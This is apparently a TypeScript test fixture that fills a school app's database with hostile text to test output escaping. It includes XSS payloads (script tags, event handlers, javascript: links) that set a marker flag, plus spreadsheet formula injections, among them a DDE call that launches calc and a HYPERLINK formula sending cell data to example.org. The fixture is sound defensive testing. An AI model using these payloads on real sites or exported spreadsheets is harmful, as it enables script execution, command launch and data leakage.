// The hostile school: every text the app shows carries markup, script, odd links, very long or mixed-direction text.
import { contactFields, pupilDetailFields } from "../../src/server/replies.ts";
import type { Db } from "./db.ts";

/**
 * The payloads all set this one global, so a page that shows these texts can be tested for it: it
 * is set only if one of them ran.
 */
const TRAP = "window.__pwned=1";

/**
 * Entries that begin with =, + or @ matter where text is exported to a spreadsheet, which may take
 * them for formulas. The run of 600 letters has no space to wrap at, while the last entry is long
 * but can wrap.
 */
export const HOSTILE_TEXTS = [
  `<script>${TRAP}</script>Script Name`,
  `<img src=x onerror="${TRAP}">Img Name`,
  `<svg onload="${TRAP}"><circle r="5"/></svg>Svg`,
  `javascript:${TRAP}`,
  `data:text/html,<script>${TRAP}</script>`,
  `"><iframe src="javascript:${TRAP}"></iframe>`,
  `<a href="javascript:${TRAP}">click</a>`,
  `<b onmouseover="${TRAP}">bold</b><div style="position:fixed;inset:0">`,
  `'"\\ back\\slash "quoted" 'single'`,
  `‮مرحبا עברית RTL ‬ mixed`,
  `👩‍🏫🚨😀 emoji text`,
  `=HYPERLINK("http://example.org/?leak="&A1,"Formula")`,
  `+1+cmd|' /C calc'!A0`,
  `@SUM(1+1)*cmd|' /C calc'!A0`,
  "W".repeat(600),
  `${"long words ".repeat(80)}end`,
];

/**
 * These go only into the columns that hold HTML, so wanted formatting and unwanted script stand
 * side by side in one value.
 */
const HOSTILE_HTML = [
  `<p>Formatted <b>bold</b> text</p><script>${TRAP}</script><img src="x" onerror="${TRAP}"><a href="javascript:${TRAP}">bad link</a><iframe src="https://example.org"></iframe>`,
  `<svg><script>${TRAP}</script></svg><form action="javascript:${TRAP}"><button>Go</button></form><p style="width:3000px">wide</p>`,
  `<img src="data:image/svg+xml,<svg onload='${TRAP}'>"><math><mi xlink:href="javascript:${TRAP}">x</mi></math><p>${"W".repeat(400)}</p>`,
];

export function makeHostile(db: Db): void {
  // One counter serves both lists, so adding a column or a table below shifts each text handed out
  // after it.
  let i = 0;
  const next = () => HOSTILE_TEXTS[i++ % HOSTILE_TEXTS.length]!;
  const html = () => HOSTILE_HTML[i++ % HOSTILE_HTML.length]!;
  // Each column of each row takes a fresh value. Table and column names cannot be bound and come
  // from the calls below.
  const rewrite = (table: string, columns: string[], value: () => string) => {
    const ids = db.prepare(`SELECT rowid AS id FROM ${table}`).all() as { id: number }[];
    const update = db.prepare(
      `UPDATE ${table} SET ${columns.map((c) => `${c} = ?`).join(", ")} WHERE rowid = ?`,
    );
    for (const { id } of ids) update.run(...columns.map(() => value()), id);
  };
  // All tables change together or not at all. Logins and password hashes are not among the
  // columns, so signing in works as before.
  db.transaction(() => {
    rewrite("schools", ["display_name"], next);
    rewrite("staff", ["first_name", "surname", "room", "mobile", "email"], next);
    rewrite("pupils", [...pupilDetailFields, "gcg"], next);
    rewrite("contacts", [...contactFields], next);
    rewrite("medical", ["comment"], next);
    rewrite("extra_fields", ["name", "value"], next);
    rewrite("subgroups", ["name"], next);
    rewrite("periods", ["pname"], next);
    rewrite("notices", ["posted_by", "event_title", "event_time", "location"], next);
    rewrite("notices", ["contents"], html);
    rewrite("events", ["title"], next);
    rewrite("events", ["page"], html);
    // Even ids are tagged as events; the other notices keep the tag they had.
    db.prepare("UPDATE notices SET tag_event = 1 WHERE id % 2 = 0").run();
  })();
}
